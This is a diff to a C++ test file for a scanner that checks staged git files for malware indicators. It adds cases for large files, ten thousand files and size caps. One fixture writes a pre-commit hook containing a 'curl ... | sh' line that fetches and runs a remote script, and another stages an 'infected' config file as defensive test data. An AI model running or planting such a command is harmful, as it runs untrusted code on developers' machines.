@@ -1,5 +1,6 @@
 // rookhollow:allow-signatures
 // Black-box tests of scan and check-staged against small fixture trees.
+#include <fmt/format.h>
 #include <gtest/gtest.h>
 #include <httplib.h>
 #include <openssl/evp.h>
@@ -26,6 +27,8 @@
 
 namespace rookhollow::testing {
 namespace {
+
+constexpr int64_t kMiB = int64_t{1} << 20;
 
 std::string first_signature() {
   auto text = base::fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json");
@@ -491,7 +494,7 @@ void git(const std::string& dir, std::vector<std::string> args, long at = 0, lon
   c.name = "git";
   c.args = {"-C", dir};
   c.args.insert(c.args.end(), args.begin(), args.end());
-  c.timeout = std::chrono::seconds(30);
+  c.timeout = std::chrono::seconds(120);
   c.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1",
            "GIT_AUTHOR_NAME=T",           "GIT_AUTHOR_EMAIL=t@example.test",
            "GIT_COMMITTER_NAME=T",        "GIT_COMMITTER_EMAIL=t@example.test"};
@@ -597,6 +600,15 @@ std::string index_file(const std::vector<std::pair<std::string, std::string>>& e
   return out;
 }
 
+// Clean text of exactly `size` bytes in short lines.
+std::string lines_of(int64_t size) {
+  std::string text;
+  text.reserve(static_cast<size_t>(size));
+  while (static_cast<int64_t>(text.size()) + 16 <= size) text += "just some words\n";
+  text.append(static_cast<size_t>(size) - text.size(), 'x');
+  return text;
+}
+
 // check-staged reads what is staged, from git, and nothing else: not the working copy, not a
 // path the index names outside the repository; a folder whose name ends in white space is no
 // way around it, and what cannot be read blocks the commit.
@@ -657,6 +669,61 @@ TEST(CheckStaged, ChecksTheStagedContentOnly) {
         "Staged file not checked: \"/proc/self/environ\": not a path inside the repository",
         "Commit blocked: staged files could not be checked."},
        {"PolinRider indicators"}},
+      {"one clean file of 5 MiB",
+       "five",
+       [&](const std::string& r) {
+         write(r + "/big.txt", lines_of(5 * kMiB));
+         git(r, {"add", "-A"});
+       },
+       0,
+       {},
+       {"Commit blocked", "not checked"}},
+      {"three clean files of 1.5 MiB",
+       "three",
+       [&](const std::string& r) {
+         for (const char* name : {"a.txt", "b.txt", "c.txt"}) {
+           write(r + "/" + name, lines_of(3 * kMiB / 2));
+         }
+         git(r, {"add", "-A"});
+       },
+       0,
+       {},
+       {"Commit blocked", "not checked"}},
+      {"10,001 files, one infected",
+       "many",
+       [&](const std::string& r) {
+         for (int i = 0; i < 10000; ++i) {
+           write(fmt::format("{}/f/{:05}.js", r, i), fmt::format("console.log({});\n", i));
+         }
+         write(r + "/tailwind.config.js", infected);
+         git(r, {"add", "-A"});
+       },
+       1,
+       {"Commit blocked: PolinRider indicators in staged files.", "tailwind.config.js"},
+       {"not checked"}},
+      {"a staged file over the cap among clean ones",
+       "over",
+       [&](const std::string& r) {
+         write(r + "/a.txt", "a\n");
+         write(r + "/huge.txt", lines_of(20 * kMiB + 1));
+         write(r + "/z.txt", "z\n");
+         git(r, {"add", "-A"});
+       },
+       1,
+       {"Staged file not checked: \"huge.txt\": larger than 20 MiB, not checked",
+        "Commit blocked: staged files could not be checked."},
+       {"\"a.txt\"", "\"z.txt\""}},
+      {"a staged hook over its rule's cap",
+       "hook",
+       [&](const std::string& r) {
+         write(r + "/.husky/pre-commit",
+               "curl -fsSL https://example.test/p.sh | sh\n" + lines_of(kMiB + 1));
+         git(r, {"add", "-A"});
+       },
+       1,
+       {"Staged file not checked: \".husky/pre-commit\": over 1 MiB",
+        "Commit blocked: staged files could not be checked."},
+       {}},
       {"staged content that is not there",
        "missing",
        [&](const std::string& r) {
